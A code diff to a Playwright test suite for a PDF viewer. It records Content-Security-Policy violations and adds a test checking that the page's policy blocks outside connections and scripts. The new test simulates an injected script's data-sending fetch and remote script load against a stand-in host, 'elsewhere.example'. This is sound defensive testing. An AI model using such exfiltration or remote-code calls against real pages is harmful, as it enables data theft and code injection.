@@ -81,6 +81,14 @@ const CORS = { 'access-control-allow-origin': '*' };
 async function serve(page: Page, body: Buffer | number) {
   const errors: string[] = [];
   page.on('pageerror', (e) => errors.push(`${e.name}: ${e.message}`));
+  // What the page's policy refused, as "directive address".
+  await page.addInitScript(() => {
+    const seen: string[] = [];
+    (window as unknown as { __violations: string[] }).__violations = seen;
+    document.addEventListener('securitypolicyviolation', (e) =>
+      seen.push(`${e.effectiveDirective} ${e.blockedURI}`),
+    );
+  });
   await page.context().route(
     (url) =>
       !['file:', 'blob:', 'data:'].includes(url.protocol) && !url.href.startsWith(refusingUrl),
@@ -99,6 +107,10 @@ async function openPage(page: Page, offsetY = 500, url = DOC) {
   await page.goto(pageFile);
   return page.locator('[role="document"]');
 }
+
+/** What the page's policy has refused so far. */
+const violations = (page: Page) =>
+  page.evaluate(() => (window as unknown as { __violations: string[] }).__violations);
 
 const namesCalled = async (page: Page) => (await actionCalls(page)).map((c) => c[0]);
 
@@ -136,6 +148,7 @@ test('opens the document fitted to the width at 500, its text selectable, parsed
   expect(await startReports(page)).toEqual({ count: 1, first: true });
   expect(workers.some((url) => url.startsWith('blob:'))).toBe(true);
   expect(warnings).toEqual([]);
+  expect(await violations(page)).toEqual([]);
   expect(errors).toEqual([]);
 });
 
@@ -147,6 +160,7 @@ test('where no worker can start, the document still opens, parsed in the page', 
     delete (window as { Worker?: unknown }).Worker;
   });
   await expectOpenedFittedAt500(page);
+  expect(await violations(page)).toEqual([]);
   expect(errors).toEqual([]);
 });
 
@@ -195,6 +209,7 @@ test('on the oldest engine the app supports the document opens as on a new one',
     typeof (Promise as { try?: unknown }).try,
   ]);
   expect(inWorker).toEqual(['undefined', 'function']);
+  expect(await violations(page)).toEqual([]);
   expect(errors).toEqual([]);
 });
 
@@ -245,7 +260,43 @@ test.describe('pdf.js has the data files a document needs, from the app, with no
       await c.expectDrawn(page);
       expect(await dataFilesRead(page)).toContain(c.dataFile);
       expect(warnings.filter((w) => !c.unavoidable?.test(w))).toEqual([]);
+      expect(await violations(page)).toEqual([]);
       expect(errors).toEqual([]);
     });
   }
+});
+
+test("the page's policy: scripts from itself and blob: only, connections to the document's host only", async ({
+  page,
+}) => {
+  const { errors } = await serve(page, lessonPdf);
+  await openPage(page);
+  await expect.poll(() => namesCalled(page)).toEqual(['onOpened']);
+  const policy = await page
+    .locator('meta[http-equiv="Content-Security-Policy"]')
+    .getAttribute('content');
+  expect(policy).toContain("script-src 'self' blob: 'wasm-unsafe-eval'");
+  expect(policy).toContain(`connect-src ${ORIGIN};`);
+  expect(policy).toContain("default-src 'none'");
+
+  // What a script that got into the page could still try.
+  const outcomes = await page.evaluate(async () => {
+    const fetched = await fetch('https://elsewhere.example/collect?d=1').then(
+      () => 'fetched',
+      () => 'refused',
+    );
+    const script = await new Promise<string>((resolve) => {
+      const s = document.createElement('script');
+      s.src = 'https://elsewhere.example/more.js';
+      s.onload = () => resolve('ran');
+      s.onerror = () => resolve('refused');
+      document.head.append(s);
+    });
+    return { fetched, script };
+  });
+  expect(outcomes).toEqual({ fetched: 'refused', script: 'refused' });
+  await expect
+    .poll(async () => (await violations(page)).map((v) => v.split(' ')[0]).sort())
+    .toEqual(['connect-src', 'script-src-elem']);
+  expect(errors).toEqual([]);
 });
